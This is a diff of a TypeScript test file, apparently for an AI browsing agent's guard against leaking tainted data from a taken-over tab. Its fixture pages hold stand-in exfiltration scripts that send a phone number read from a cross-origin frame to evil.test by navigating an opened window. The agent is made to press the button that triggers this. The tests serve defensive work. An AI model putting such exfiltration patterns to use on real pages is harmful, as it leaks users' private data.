@@ -117,6 +117,12 @@ const upOwnFrame = () => html('틀', `<p>틀</p><script>const KE0 = ReadableStre
 // a page a window of another site opened, whose frame tells that window what it shows when pressed
 const opened = (card: string) => html('열림', `<button id="b">여는 창에 알리기</button><iframe id="f" src=""></iframe>
   <script>f.src = 'http://other.test:' + location.port + '${card}'; b.onclick = () => f.contentWindow.postMessage('go', '*');</script>`);
+// a page that opened a window of its own site before it was taken over, and moves it when pressed
+const opener = (card: string) => html('옆 창', `<button id="b">옆 창을 옮기기</button><iframe id="f" src=""></iframe>
+  <script>let side; window.openSide = () => { side = window.open('', 'side'); };
+  b.onclick = () => { side.location.href = 'http://evil.test:' + location.port + '/s/side?v=${TEL}'; };
+  f.src = 'http://other.test:' + location.port + '${card}';
+  onmessage = (e) => { if (e.data === '들어옴') f.dataset.in = '1'; };</script>`);
 const upFrame = (text: string) => html('연락처', `<p>담당자 연락처 ${text}</p><script>onmessage = () => top.opener.postMessage(document.body.innerText, '*');</script>`);
 
 // what reaches the port a session or a peer connection goes to (one each: a session made goes on
@@ -137,7 +143,7 @@ before(async () => {
   site = await startLedgerSite({
     'shop.test/adopt': page('/card'), 'shop.test/adopt-plain': page('/plain'), 'other.test/card': frame(TEL), 'other.test/plain': frame('없음'), 'evil.test/up-frame': upOwnFrame(),
     'evil.test/opener': html('열기', `<script>onmessage = (e) => fetch('/s/opener-got?v=' + encodeURIComponent(String(e.data)));</script>`),
-    'shop.test/opened': opened('/card-up'), 'shop.test/opened-plain': opened('/plain-up'), 'other.test/card-up': upFrame(TEL), 'other.test/plain-up': upFrame('없음'),
+    'shop.test/opened': opened('/card-up'), 'shop.test/opened-plain': opened('/plain-up'), 'other.test/card-up': upFrame(TEL), 'shop.test/opens': opener('/card'), 'shop.test/opens-plain': opener('/plain'), 'other.test/plain-up': upFrame('없음'),
   });
   browser = await startTestBrowser([RESOLVE_TEST_NAMES, `--unsafely-treat-insecure-origin-as-secure=${site.url('shop', '')},${site.url('evil', '')}`, '--ignore-certificate-errors']);
 });
@@ -310,6 +316,41 @@ describe('a tab taken over that a window of another site opened', () => {
       } finally {
         await s.close().catch(() => {});
         for (const id of [targetId, openerId]) await browser.cdp.send('Target.closeTarget', { targetId: id }).catch(() => {});
+      }
+    });
+});
+
+describe('a tab taken over that opened a window before', () => {
+  for (const [name, path, inPlay] of [['the window it opened is not moved to another site', '/opens', true], ['the window it opened is moved with no value in play', '/opens-plain', false]] as const)
+    test(name, async () => {
+      site.ledger.length = 0;
+      const url = site.url('shop', path);
+      const { targetId } = await browser.cdp.send('Target.createTarget', { url });
+      const session = await sessionOf(targetId);
+      const frameIn = async () => (await browser.cdp.send('Runtime.evaluate', { expression: `f.dataset.in === '1'` }, session)).result.value === true;
+      for (const end = Date.now() + 20_000; !(await frameIn()); await new Promise((r) => setTimeout(r, 50))) assert.ok(Date.now() < end, 'the frame never came in');
+      // the person opened it, as a press would
+      await browser.cdp.send('Runtime.evaluate', { expression: 'openSide()', userGesture: true }, session);
+      const opened = async () => (await browser.cdp.send('Target.getTargets', {})).targetInfos.find((t) => t.openerId === targetId && t.type === 'page');
+      for (const end = Date.now() + 10_000; !(await opened()); await new Promise((r) => setTimeout(r, 50))) assert.ok(Date.now() < end, 'the window was not opened');
+      const side = (await opened())?.targetId;
+      const context = (await browser.cdp.send('Target.getTargetInfo', { targetId })).targetInfo.browserContextId ?? null;
+      const core = makeSessionCore({
+        connection: connectionOverClient(browser.cdp), words: ['연결해 줘'], resolveHost: noNames, env: {}, now: Date.now,
+        computer: { home: homedir(), platform: process.platform }, downloadDir: '/tmp', adoptTarget: { targetId, context, work: true, url },
+      });
+      const s = sessionOver(core);
+      try {
+        const read = await s.open(url, new AbortController().signal);
+        assert.equal(core.st.taint.values.size > 0, inPlay, 'the number in the frame is read');
+        const pressed = await s.act({ click: numberOf(read.actions, /^\d+ .*옆 창을 옮기기/) }, new AbortController().signal);
+        const arrived = () => site.got('evil', '/s/side').length > 0;
+        if (!inPlay) await until(arrived);
+        else await new Promise((res) => setTimeout(res, 1500));
+        assert.equal(arrived(), !inPlay, `the window went: ${JSON.stringify(pressed)}`);
+      } finally {
+        await s.close().catch(() => {});
+        for (const id of [targetId, side]) if (id) await browser.cdp.send('Target.closeTarget', { targetId: id }).catch(() => {});
       }
     });
 });
